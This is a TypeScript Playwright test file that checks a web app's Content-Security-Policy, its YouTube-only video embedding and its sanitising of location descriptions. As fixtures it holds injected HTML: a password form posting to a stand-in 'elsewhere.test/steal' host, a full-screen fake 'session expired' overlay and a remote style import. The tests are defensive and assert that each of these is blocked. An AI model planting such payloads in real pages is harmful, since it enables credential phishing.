/**
 * The page's policy and what the location detail frames and shows, with the
 * object's reply changed on its way to the app.
 */
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { startStack, type Stack } from './harness';

/**
 * startStack builds the app and launches Chromium, so one stack serves all the tests here; they
 * stay apart because each opens a browser context of its own.
 */
let stack: Stack;
beforeAll(async () => {
  stack = await startStack();
});
afterAll(async () => {
  // The stack is still undefined when startStack threw, and the optional call keeps that first
  // error from being followed by a second one here.
  await stack?.close();
});

/**
 * Ionic keeps pages that were left in the DOM and marks them ion-page-hidden, so without the
 * :not() a locator could match a page that is no longer on screen.
 */
const shown = (page: Page) => page.locator('.ion-page:not(.ion-page-hidden)[data-test="location-page"]');

/** Opens object 14 with its reply's location changed by `change`; YouTube answers with an empty page. */
async function openChanged(change: (location: Record<string, unknown>) => void) {
  const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('it') });
  const framed: string[] = [];
  await context.route(/youtube(-nocookie)?\.com/, (route) => {
    framed.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><title>player</title>' });
  });
  await page.route('**/get/zoo/locations/14?*', async (route) => {
    const res = await route.fetch();
    const body = await res.json();
    // The callback edits the location in place and its return value is ignored, so a bare
    // assignment will do as a callback. Passing the fetched response on below keeps its status and
    // headers; the body alone is replaced.
    change(body.location);
    await route.fulfill({ response: res, json: body });
  });
  await page.goto(`${stack.appUrl}/app/location/14`);
  await expect.poll(() => shown(page).locator('[data-test="location-name"]').first().innerText(), { timeout: 15000 }).not.toBe('');
  return { page, context, framed };
}

describe('the page policy', () => {
  test('no form may be sent anywhere and frames come only from YouTube and Facebook', async () => {
    const { page, context } = await stack.newPage({ storage: await stack.visitorStorage('it') });
    await page.goto(`${stack.appUrl}/app/home`);
    const csp = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content'))!;
    // The trailing space keeps a name from matching a longer directive that begins the same way. A
    // missing directive gives an empty string, which would pass the not.toContain check below; the
    // toContain after it shows that frame-src is really there.
    const directive = (name: string) => csp.split('; ').find((d) => d.startsWith(`${name} `)) ?? '';
    expect(directive('form-action')).toBe("form-action 'none'");
    expect(directive('frame-src')).not.toContain("'self'");
    expect(directive('frame-src')).toContain('https://www.youtube-nocookie.com');
    // a form put on the page by any means is not sent
    const blocked = await page.evaluate(
      () =>
        new Promise<string>((resolve) => {
          document.addEventListener('securitypolicyviolation', (e) => resolve(e.violatedDirective), { once: true });
          const form = document.createElement('form');
          form.action = 'http://elsewhere.test/steal';
          form.method = 'post';
          document.body.appendChild(form);
          // submit() called from script fires no submit event and runs no validation, so no
          // handler on the page can stop the form and the policy alone decides. The listener has
          // to be in place before this call. The first resolve wins: a violation reports its
          // directive, and three seconds without one reports 'sent'.
          form.submit();
          setTimeout(() => resolve('sent'), 3000);
        }),
    );
    expect(blocked).toBe('form-action');
    expect(page.url()).toContain('/app/home');
    await context.close();
  });
});

describe('the video frame', () => {
  test.each([
    ['https://youtube.com/watch?v=lumo0000014', 'https://www.youtube.com/embed/lumo0000014?showinfo=0&controls=0&rel=0'],
    ['https://youtu.be/lumo0000014', 'https://www.youtube.com/embed/lumo0000014?showinfo=0&controls=0&rel=0'],
    ['https://www.youtube-nocookie.com/embed/lumo0000014', 'https://www.youtube-nocookie.com/embed/lumo0000014?showinfo=0&controls=0&rel=0'],
  ])('the YouTube address %s plays in the player at %s', async (value, embed) => {
    const { page, context, framed } = await openChanged((l) => (l.video = [{ value }]));
    const frame = shown(page).locator('[data-test="video-slide"] iframe');
    await expect.poll(() => frame.count()).toBe(1);
    expect(await frame.getAttribute('src')).toBe(embed);
    // The src attribute does not show that the browser asked for the player; the recorded request
    // does.
    await expect.poll(() => framed).toContain(embed);
    await context.close();
  });

  test.each(['/app/home?x', `http://127.0.0.1/app/home`, 'https://elsewhere.test/watch?v=abc'])('%s is not framed', async (value) => {
    const { page, context, framed } = await openChanged((l) => (l.video = [{ value }]));
    // count() does not wait, so the slide must be attached first, or zero iframes would prove
    // nothing.
    await shown(page).locator('[data-test="video-slide"]').waitFor({ state: 'attached' });
    expect(await shown(page).locator('[data-test="video-slide"] iframe').count()).toBe(0);
    // the app never appears inside itself
    expect(page.frames()).toHaveLength(1);
    expect(framed).toEqual([]);
    await context.close();
  });
});

describe('a hostile description', () => {
  test('shows its text without the form, the overlay or the remote style', async () => {
    const { page, context } = await openChanged((l) => {
      l.description =
        '<p>Un museo.</p><form action="http://elsewhere.test/steal"><input type="password" name="pw"><button>Accedi</button></form>' +
        '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff">Sessione scaduta</div>' +
        '<style>@import url(http://elsewhere.test/x.css); ion-content { display: none }</style>';
    });
    const text = shown(page).locator('[data-test="description-tab"] .body-text').first();
    await expect.poll(() => text.innerText()).toContain('Un museo.');
    // The overlay's words stay readable as ordinary text; it is the covering that must be gone.
    expect(await text.innerText()).toContain('Sessione scaduta');
    expect(await page.locator('form, input[type="password"]').count()).toBe(0);
    expect(await text.locator('style').count()).toBe(0);
    const covering = await page.evaluate(() => {
      // The point is the middle of the 390 by 844 viewport. The result is true when the topmost
      // element there lies in the description and is fixed, and falsy when it lies elsewhere or
      // nothing is there.
      const el = document.elementFromPoint(195, 422);
      return el?.closest('.body-text') && getComputedStyle(el).position === 'fixed';
    });
    expect(covering).toBeFalsy();
    expect(await shown(page).locator('[data-test="location-name"]').first().isVisible()).toBe(true);
    await context.close();
  });
});
